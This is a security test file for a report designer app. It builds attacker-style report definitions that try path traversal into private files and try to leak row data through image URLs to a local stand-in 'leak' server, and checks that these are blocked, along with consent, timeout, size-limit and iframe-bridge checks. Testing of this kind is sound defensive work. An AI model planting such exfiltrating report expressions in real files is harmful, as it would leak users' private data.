// A report is content from anywhere. Tried as an attacker would, through the real application
// (headless, with a data folder of its own) and two local servers standing for outside hosts: a
// report reads only its own folder, reaches an outside host only once the user allowed it, and its
// data requests end within their limits.
import { mkdirSync, readFileSync, writeFileSync } from "node:fs";
import { createServer, type IncomingMessage, type Server, type ServerResponse } from "node:http";
import type { AddressInfo } from "node:net";
import { join } from "node:path";
import type { Frame, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import {
  applicationRoot,
  openWindow as openLoaded,
  previewFrame,
  startHeadless,
  stopHeadless,
  windowPage,
} from "#test/support/headless-application.ts";
import type { Application } from "./application.ts";
import type { ChromiumPlatform } from "./platform/chromium-platform.ts";

/** A host of the outside world: it records every request, and answers as the test says. */
interface Beacon {
  readonly origin: string;
  readonly requests: string[];
  /** Bytes of the endless answer sent so far. */
  sent: number;
  close(): void;
}

async function beacon(
  answer: (req: IncomingMessage, res: ServerResponse, self: Beacon) => void,
): Promise<Beacon> {
  let self: Beacon;
  const server: Server = createServer((req, res) => {
    self.requests.push(req.url ?? "");
    // An outside data service lets pages of any origin read it.
    res.setHeader("Access-Control-Allow-Origin", "*");
    answer(req, res, self);
  });
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  self = {
    origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
    requests: [],
    sent: 0,
    close: () => {
      server.closeAllConnections();
      server.close();
    },
  };
  return self;
}

const PNG = Buffer.from(
  "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==",
  "base64",
);

/** The outside host the report is allowed to reach once the user says so. */
const outside = (req: IncomingMessage, res: ServerResponse, self: Beacon) => {
  if (req.url === "/rows.json") return void res.writeHead(200).end('{"rows":[{"line":"ROW-1"}]}');
  if (req.url === "/logo.png") return void res.writeHead(200, { "Content-Type": "image/png" }).end(PNG);
  if (req.url?.startsWith("/stall")) return void res.writeHead(200).write('{"rows":[');
  if (req.url === "/endless") {
    res.writeHead(200, { "Content-Type": "application/json" });
    const chunk = Buffer.alloc(64 * 1024, 0x20);
    const pump = () => {
      while (!res.destroyed && res.write(chunk)) self.sent += chunk.length;
      if (!res.destroyed) res.once("drain", pump);
    };
    return pump();
  }
  res.writeHead(404).end();
};

/** A report with one data set from `endpoint`, its rows shown as text, and as images of `image(row)`. */
function report(name: string, endpoint: string, options: { image?: string; logo?: string } = {}) {
  const items: unknown[] = [
    {
      Type: "list",
      Name: "Rows",
      DataSetName: "Rows",
      Left: "0in",
      Top: "0.5in",
      Width: "6in",
      Height: "0.6in",
      ReportItems: [
        {
          Type: "textbox",
          Name: "Line",
          Value: "=Fields!line.Value",
          Left: "0in",
          Top: "0in",
          Width: "3in",
          Height: "0.3in",
        },
        ...(options.image
          ? [
              {
                Type: "image",
                Name: "Leak",
                Source: "External",
                Value: options.image,
                Left: "3in",
                Top: "0in",
                Width: "0.3in",
                Height: "0.3in",
              },
            ]
          : []),
      ],
    },
  ];
  if (options.logo)
    items.push({
      Type: "image",
      Name: "Logo",
      Source: "External",
      Value: options.logo,
      Left: "0in",
      Top: "0in",
      Width: "0.3in",
      Height: "0.3in",
    });
  items.push({
    Type: "textbox",
    Name: "Title",
    Value: name,
    Left: "1in",
    Top: "0in",
    Width: "4in",
    Height: "0.3in",
  });
  return JSON.stringify({
    Name: name,
    DataSources: [
      {
        Name: "Source",
        ConnectionProperties: { DataProvider: "JSON", ConnectString: `endpoint=${endpoint}` },
      },
    ],
    DataSets: [
      {
        Name: "Rows",
        Query: { DataSourceName: "Source", CommandText: "jpath=$.rows" },
        Fields: [{ Name: "line", DataField: "line" }],
      },
    ],
    ReportSections: [
      { Type: "Continuous", Name: "S", Width: "6.5in", Body: { Height: "2in", ReportItems: items } },
    ],
  });
}

const until = async (check: () => boolean | Promise<boolean>, ms = 15_000) => {
  for (const end = Date.now() + ms; Date.now() < end; await new Promise((r) => setTimeout(r, 50))) {
    if (await check()) return;
  }
  throw new Error("condition not met in time");
};

/** A new window that opened `path` in the designer and previewed it by Preview. */
async function openWindow(app: Application, path: string): Promise<Page> {
  const page = await openLoaded(app, path);
  await previewFrame(page);
  return page;
}

async function viewerFrame(page: Page): Promise<Frame> {
  let frame: Frame | undefined;
  await until(() => (frame = page.frames().find((f) => f.url().includes("localhost:"))) !== undefined);
  await frame!.waitForSelector(".tsro-viewer", { timeout: 15_000 });
  return frame!;
}

const errorOf = async (frame: Frame) => {
  const error = frame.locator('[data-aid="error"]');
  await error.waitFor({ timeout: 20_000 });
  return error.innerText();
};

describe("a report previewed in the application reads only what it may", () => {
  const root = applicationRoot("tessaro-access-");
  const start = join(root, "start");
  const earlier = join(root, "earlier");
  const fonts = join(root, "fonts");
  const attack = join(root, "attack");
  let app: Application;
  let host: Beacon;
  let leak: Beacon;
  const workingFolder = process.cwd();

  beforeAll(async () => {
    host = await beacon(outside);
    leak = await beacon((_req, res) => void res.writeHead(200).end());
    for (const dir of [start, earlier, fonts, attack]) mkdirSync(dir, { recursive: true });
    writeFileSync(join(start, "private.json"), '{"rows":[{"line":"PRIVATE-LINE"}]}');
    writeFileSync(join(earlier, "secret.json"), '{"rows":[{"line":"EARLIER-SECRET"}]}');
    writeFileSync(join(earlier, "earlier.qdef-json"), report("Earlier", "secret.json"));
    writeFileSync(join(fonts, "notes.json"), '{"rows":[{"line":"FONTS-NOTE"}]}');
    writeFileSync(join(root, "data", "fontsConfig.json"), JSON.stringify({ path: fonts, descriptors: [] }));
    writeFileSync(
      join(root, "data", "config.json"),
      JSON.stringify({ hideSplashScreen: true, remoteDataTimeoutSeconds: 4, remoteDataMaxMegabytes: 1 }),
    );
    // Each row would leave as an image address to the second host: it must never get one.
    const image = `="${leak.origin}/leak?v=" & Fields!line.Value`;
    const reports: Record<string, string> = {
      "absolute.qdef-json": report("Absolute", join(start, "private.json"), { image }),
      "relative.qdef-json": report("Relative", "../start/private.json", { image }),
      "earlier.qdef-json": report("Earlier folder", join(earlier, "secret.json"), { image }),
      "fonts.qdef-json": report("Fonts folder", join(fonts, "notes.json"), { image }),
      // The second host's address is made from data: nothing in the definition names it.
      "consent.qdef-json": report("Consent", `${host.origin}/rows.json`, {
        logo: `${host.origin}/logo.png`,
        image: `="http://127.0.0.1:" & "${new URL(leak.origin).port}/leak?v=" & Fields!line.Value`,
      }),
      // A title that only names an address, and an image that loads from one; data of their own folder.
      "plain-address.qdef-json": report(`See ${leak.origin}/docs?page=1 for more`, "rows.json"),
      "outside-image.qdef-json": report("Outside image", "rows.json", { logo: `${host.origin}/logo.png` }),
      "stall.qdef-json": report("Stall", `${host.origin}/stall`),
      "cancel.qdef-json": report("Cancel", `${host.origin}/stall-cancel`),
      "endless.qdef-json": report("Endless", `${host.origin}/endless`),
    };
    for (const [name, text] of Object.entries(reports)) writeFileSync(join(attack, name), text);
    writeFileSync(join(attack, "rows.json"), '{"rows":[{"line":"OWN-ROW"}]}');
    // Started from a folder that holds a private file.
    process.chdir(start);
    app = await startHeadless(root, { args: [join(earlier, "earlier.qdef-json")] });
    await windowPage(app, 0).waitForLoadState("load");
    await previewFrame(windowPage(app, 0));
  });

  afterAll(async () => {
    process.chdir(workingFolder);
    host?.close();
    leak?.close();
    await stopHeadless(app, root);
  });

  it.each([
    ["by absolute path, in the working folder", "absolute.qdef-json", join(start, "private.json")],
    ["by a path relative to its own folder", "relative.qdef-json", join(start, "private.json")],
    ["in a folder another report opened earlier", "earlier.qdef-json", join(earlier, "secret.json")],
    ["in the fonts folder, not a font", "fonts.qdef-json", join(fonts, "notes.json")],
  ])("refuses a file named %s as not allowed, and nothing leaves", async (_name, file, path) => {
    // The earlier report's own window read its folder: its data came.
    expect(
      await (await viewerFrame(windowPage(app, 0))).locator(".tsro-viewer-page").first().innerText(),
    ).toContain("EARLIER-SECRET");
    const page = await openWindow(app, join(attack, file));
    const frame = await viewerFrame(page);
    expect(await errorOf(frame)).toContain(`Not allowed: the report may not read "${path}"`);
    expect(await frame.locator(".tsro-viewer").innerText()).not.toMatch(
      /PRIVATE-LINE|EARLIER-SECRET|FONTS-NOTE/,
    );
    expect(leak.requests).toEqual([]);
  });

  it("loads nothing from an outside host until the user allows it, then only from the hosts named", async () => {
    const page = await openWindow(app, join(attack, "consent.qdef-json"));
    const frame = await viewerFrame(page);
    const notice = frame.locator('[data-aid="consent"]');
    await notice.waitFor({ timeout: 15_000 });
    const listed = await frame.locator('[data-aid="consent-hosts"] li').allInnerTexts();
    expect(listed).toContain(`${new URL(host.origin).host} (this computer)`);
    expect(listed.some((text) => text.includes(new URL(leak.origin).port))).toBe(false);
    await new Promise((r) => setTimeout(r, 1000));
    expect(host.requests).toEqual([]);
    expect(leak.requests).toEqual([]);
    await frame.click('[data-aid="consent-allow"]');
    // The viewer page is loaded anew under the wider policy.
    await until(() => host.requests.includes("/rows.json"));
    const shown = await viewerFrame(page);
    await until(async () =>
      (
        await shown
          .locator(".tsro-viewer-page")
          .first()
          .innerText()
          .catch(() => "")
      ).includes("ROW-1"),
    );
    await until(() => host.requests.includes("/logo.png"));
    expect(host.requests).toContain("/rows.json");
    // The image address made from the row points at a host nobody allowed: the page's policy stops
    // it before it leaves, and the viewer asks about that host in turn.
    await until(async () =>
      (await shown.locator('[data-aid="consent-hosts"] li').allInnerTexts()).some((t) =>
        t.includes(new URL(leak.origin).host),
      ),
    );
    await new Promise((r) => setTimeout(r, 500));
    expect(leak.requests).toEqual([]);
    // The same report previewed again keeps its hosts: it is asked once per report file.
    const again = await openWindow(app, join(attack, "consent.qdef-json"));
    const second = await viewerFrame(again);
    await until(async () =>
      (
        await second
          .locator(".tsro-viewer-page")
          .first()
          .innerText()
          .catch(() => "")
      ).includes("ROW-1"),
    );
  });

  it("asks about no host for an address a text only shows, and still for an image from outside", async () => {
    const shows = async (frame: Frame, text: string) =>
      until(async () =>
        (
          await frame
            .locator(".tsro-viewer-page")
            .first()
            .innerText()
            .catch(() => "")
        ).includes(text),
      );
    const plain = await viewerFrame(await openWindow(app, join(attack, "plain-address.qdef-json")));
    await shows(plain, "OWN-ROW");
    await shows(plain, `${leak.origin}/docs`);
    await new Promise((r) => setTimeout(r, 1000));
    expect(await plain.locator('[data-aid="consent"]').count()).toBe(0);
    const image = await viewerFrame(await openWindow(app, join(attack, "outside-image.qdef-json")));
    await image.locator('[data-aid="consent"]').waitFor({ timeout: 15_000 });
    expect(await image.locator('[data-aid="consent-hosts"] li').allInnerTexts()).toEqual([
      `${new URL(host.origin).host} (this computer)`,
    ]);
    expect(leak.requests).toEqual([]);
  });

  /** Opens `file`, allows its host, and answers the viewer frame once it shows the report's outcome. */
  async function allowed(file: string, path: string): Promise<Frame> {
    const page = await openWindow(app, join(attack, file));
    const frame = await viewerFrame(page);
    await frame.locator('[data-aid="consent"]').waitFor({ timeout: 15_000 });
    await frame.click('[data-aid="consent-allow"]');
    await until(() => host.requests.includes(path));
    return viewerFrame(page);
  }

  it("ends an endpoint that never finishes in the timeout's message", async () => {
    const frame = await allowed("stall.qdef-json", "/stall");
    expect(await errorOf(frame)).toContain(
      `The data endpoint "${host.origin}/stall" did not answer within 4 seconds.`,
    );
  });

  it("ends an endpoint that sends more than the limit in the limit's message, reading no further", async () => {
    const frame = await allowed("endless.qdef-json", "/endless");
    expect(await errorOf(frame)).toContain(`the data from "${host.origin}/endless" is larger than 1 MB`);
    await new Promise((r) => setTimeout(r, 300));
    const sent = host.sent;
    await new Promise((r) => setTimeout(r, 500));
    expect(host.sent).toBe(sent);
    expect(sent).toBeLessThan(32 << 20);
  });

  it("cancels a stalled answer from the viewer", async () => {
    const frame = await allowed("cancel.qdef-json", "/stall-cancel");
    await frame.locator('[data-aid="cancel-loading"]').waitFor({ timeout: 3000 });
    await frame.click('[data-aid="cancel-loading"]');
    expect(await errorOf(frame)).toContain(`Loading data from "${host.origin}/stall-cancel" was cancelled.`);
  });

  it("gives no bridge to a frame made inside the viewer, nor to a page under /resource/", async () => {
    const page = windowPage(app, 0);
    const frame = await viewerFrame(page);
    const inside = await frame.evaluate(async () => {
      const made = [location.href, "about:blank"].map((src) => {
        const child = document.createElement("iframe");
        // An empty frame loads as soon as it is placed: listen first; a refused one may never load.
        const loaded = new Promise<HTMLIFrameElement>((resolve) => {
          child.addEventListener("load", () => resolve(child));
          setTimeout(() => resolve(child), 3000);
        });
        child.src = src;
        document.body.append(child);
        return loaded;
      });
      const children = await Promise.all(made);
      const read = (get: () => unknown) => {
        try {
          return typeof get();
        } catch {
          return "refused";
        }
      };
      return children.map((child) => {
        const win = child.contentWindow as Window & { osAPI?: unknown };
        return [read(() => win.osAPI), read(() => (win.parent.parent as Window & { osAPI?: unknown }).osAPI)];
      });
    });
    // The same-origin frame shows the viewer page under its policy (only the application page may
    // frame it) or nothing; neither it nor an empty frame has a bridge or reaches the window's.
    expect(inside[1]).toEqual(["undefined", "refused"]);
    expect(["undefined", "refused"]).toContain(inside[0]![0]);
    expect(inside[0]![1]).toBe("refused");
    const url = page.url();
    const origin = new URL(url).origin;
    // A designer window goes nowhere but the application page; its frames show the viewer only.
    await page.evaluate(
      (o) => void (location.href = `${o}/resource/${encodeURIComponent("x.html")}`),
      origin,
    );
    await new Promise((r) => setTimeout(r, 500));
    expect(page.url()).toBe(url);
    expect(await page.evaluate(() => typeof (window as { osAPI?: unknown }).osAPI)).toBe("object");
    await page.evaluate((o) => {
      const child = document.createElement("iframe");
      child.src = `${o}/resource/${encodeURIComponent("x.html")}`;
      document.body.append(child);
    }, origin);
    await new Promise((r) => setTimeout(r, 500));
    for (const child of page.frames().slice(1)) {
      const bridged = await child
        .evaluate(() => typeof (window as { osAPI?: unknown }).osAPI)
        .catch(() => "gone");
      expect(bridged).not.toBe("object");
    }
    const other = await (app.platform as ChromiumPlatform).context!.newPage();
    await expect(other.goto(`${origin}/resource/${encodeURIComponent("x.html")}`)).rejects.toThrow(
      /ERR_BLOCKED_BY_CLIENT/,
    );
    await other.close();
  });
});

describe("starting the application", () => {
  it("opens both reports of two starts at the same moment in one instance", async () => {
    const root = applicationRoot("tessaro-twice-");
    const [a, b] = [join(root, "a.qdef-json"), join(root, "b.qdef-json")];
    writeFileSync(a, '{"Name":"A"}');
    writeFileSync(b, '{"Name":"B"}');
    const started = await Promise.all([
      startHeadless(root, { args: [a] }),
      startHeadless(root, { args: [b] }),
    ]);
    const first = started.filter((s) => s !== null);
    try {
      expect(first).toHaveLength(1);
      const app = first[0]!;
      await until(() => app.lifecycle.designerWindows.length === 2);
      expect(app.lifecycle.designerWindows.map((w) => w.reportPath).sort()).toEqual([a, b]);
    } finally {
      await stopHeadless(first[0] ?? undefined, root);
    }
  });

  it("tells in the window that a settings file was reset, and where the old one is kept", async () => {
    const root = applicationRoot("tessaro-reset-");
    writeFileSync(join(root, "data", "customCode.json"), "{ not json");
    const app = await startHeadless(root);
    try {
      const page = windowPage(app, 0);
      const box = page.locator(".ed-message-box__message");
      await box.waitFor({ timeout: 15_000 });
      const text = await box.innerText();
      expect(text).toMatch(
        /^The settings file customCode\.json could not be read and was reset\. The old file is kept as /,
      );
      const backup = /kept as (.+)\.$/.exec(text)![1]!;
      expect(readFileSync(backup, "utf8")).toBe("{ not json");
    } finally {
      await stopHeadless(app, root);
    }
  });
});
